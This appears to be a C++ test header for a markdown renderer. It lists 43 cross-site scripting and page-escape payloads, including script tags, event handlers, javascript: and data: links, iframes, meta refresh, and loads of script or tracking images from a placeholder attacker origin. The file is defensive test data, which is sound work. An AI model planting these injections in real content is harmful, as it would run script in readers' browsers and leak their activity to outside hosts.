/*
 * Markdown answers for rendering tests, each with a name, the markdown itself and a piece of it
 * that the rendered page must still show as text. HostilePayloads builds the list once and hands
 * out the same vector on each call. HostileMarkdown turns one entry into the text a test feeds in,
 * putting the caller's origin in place of every "{EVIL}".
 */
#pragma once
// Answers meant to run script, navigate, load from elsewhere or break out of the page. "{EVIL}" stands for an
// origin outside the machine ("https://evil.example" in text checks, a listening local port in the browser).

#include <QString>

#include <vector>

// The three fields point at string literals, so an entry and its strings stay valid for the whole
// run.
struct HostilePayload {
    const char* name;
    // May hold "{EVIL}" placeholders, so tests that need a real origin go through HostileMarkdown
    // rather than using this field directly.
    const char* markdown;
    // Six entries leave it empty, among them the formula, math block, code fence info string, data
    // link and autolink cases.
    const char* shownText; // text the reader must still see (the payload shown as text); may be empty
};

// The vector is a function-local static, built on the first call and kept until exit, so
// references and pointers to entries stay valid across calls.
inline const std::vector<HostilePayload>& HostilePayloads()
{
    // Each non-empty shownText occurs in its own markdown and holds no "{EVIL}", so it can be
    // looked for without substitution. In the backslash case the C++ literal gives two backslash
    // characters in the markdown.
    static const std::vector<HostilePayload> payloads = {
        {"script element", "<script>alert('x')</script>", "<script>alert('x')</script>"},
        {"script upper case with source", "<SCRIPT SRC={EVIL}/x.js></SCRIPT>", "<SCRIPT SRC="},
        {"split script tag", "<scr<script>ipt>alert(1)</script>", "ipt>alert(1)"},
        {"style element", "<style>body{display:none} .page{background:url({EVIL}/s.png)}</style>", "<style>"},
        {"img onerror", "<img src=x onerror=alert(1)>", "<img src=x onerror=alert(1)>"},
        {"img slash separators", "<img/src={EVIL}/i.png/onerror=alert(2)>", "onerror=alert(2)"},
        {"anchor onclick", "<a href=\"#\" onclick=\"alert(3)\">click</a>", "onclick"},
        {"anchor javascript href", "<a href=\"javascript:alert(4)\">x</a>", "javascript:alert(4)"},
        {"anchor vbscript href", "<a href=\"vbscript:msgbox(1)\">x</a>", "vbscript:msgbox(1)"},
        {"event on formatting tag", "<b onmouseover=alert(5)>bold</b>", "onmouseover"},
        {"details ontoggle", "<details open ontoggle=alert(6)><summary>s</summary>x</details>", "ontoggle"},
        {"svg with script", "<svg onload=alert(7)><script>alert(8)</script></svg>", "<svg onload"},
        {"mathml with script", "<math><mtext><script>alert(9)</script></mtext></math>", "<math>"},
        {"iframe", "<iframe src=\"{EVIL}/frame\"></iframe>", "<iframe"},
        {"object and embed", "<object data=\"{EVIL}/o\"></object><embed src=\"{EVIL}/e\">", "<object"},
        {"form", "<form action=\"{EVIL}/f\"><input name=a value=1><button>go</button></form>", "<form"},
        {"base", "<base href=\"{EVIL}/\">", "<base"},
        {"meta refresh", "<meta http-equiv=\"refresh\" content=\"0;url={EVIL}/refresh\">", "refresh"},
        {"link stylesheet", "<link rel=\"stylesheet\" href=\"{EVIL}/x.css\">", "<link"},
        {"markdown javascript link", "[click me](javascript:alert(10))", "click me"},
        {"markdown javascript link naming http", "[click http](javascript:alert('http'))", "click http"},
        {"markdown data html link", "[d](data:text/html,<script>alert(11)</script>)", ""},
        {"markdown javascript image", "![pic](javascript:alert(12))", "pic"},
        {"markdown data html image", "![pic2](data:text/html;base64,PHNjcmlwdD5hbGVydCgxMyk8L3NjcmlwdD4=)", "pic2"},
        {"markdown remote image", "![tracker]({EVIL}/track.png)", "tracker"},
        {"link target with quotes", "[q](https://a.example/'onmouseover='alert(14))", "q"},
        {"link target with backslash", "[bs](https://a.example/\\\\');alert(15);//)", "bs"},
        {"link target with line separator", "[ls](https://a.example/\xE2\x80\xA8x)", "ls"},
        {"autolink with quote", "<https://a.example/\"onclick=\"alert(16)>", ""},
        {"raw html leaving the sheet", "</div></div></body></html><h1 id=outside>outside</h1>", "</div>"},
        {"comment hiding the rest", "<!-- open comment <script>alert(17)</script>", "<!--"},
        {"textarea and noscript", "<noscript><p title=\"</noscript><img src=x onerror=alert(18)>\">", "<noscript>"},
        {"in a table", "| a | b |\n|---|---|\n| <img src=x onerror=alert(19)> | <script>alert(20)</script> |",
         "alert(20)"},
        {"in a list", "- item <b onmouseover=alert(21)>x</b>\n- <iframe src=\"{EVIL}/l\"></iframe>", "<iframe"},
        {"in a block quote", "> quote <script>alert(22)</script>\n> <img src=x onerror=alert(23)>", "alert(22)"},
        {"in an inline formula", "$x<script>alert(24)</script>$", ""},
        {"closing the display formula", "$$</div><script>alert(25)</script>$$", ""},
        {"in a math code block", "```math\n</div><img src=x onerror=alert(26)>\n```", ""},
        {"after a display formula", "$$a$$\n<img src=x onerror=alert(27)>", "onerror=alert(27)"},
        {"forged renderer mark", "<div data-qn=\"0123456789abcdef0123456789abcdef\" onclick=\"alert(28)\">x</div>",
         "data-qn"},
        {"forged table placeholder", "<div data-qt=\"0-0\"></div>", "data-qt"},
        {"code fence info string", "```js\" onmouseover=\"alert(29)\ncode\n```", ""},
        {"nested quotes ten deep", ">>>>>>>>>> <img src=x onerror=alert(30)>", "onerror"},
    };
    // Every call returns this same object, in the order listed.
    return payloads;
}

// Decodes as UTF-8, since one payload carries a non-ASCII line separator, then replaces every
// placeholder; for example "![tracker]({EVIL}/track.png)" with origin "O" gives
// "![tracker](O/track.png)".
inline QString HostileMarkdown(const HostilePayload& payload, const QString& evilOrigin)
{
    return QString::fromUtf8(payload.markdown).replace(QStringLiteral("{EVIL}"), evilOrigin);
}
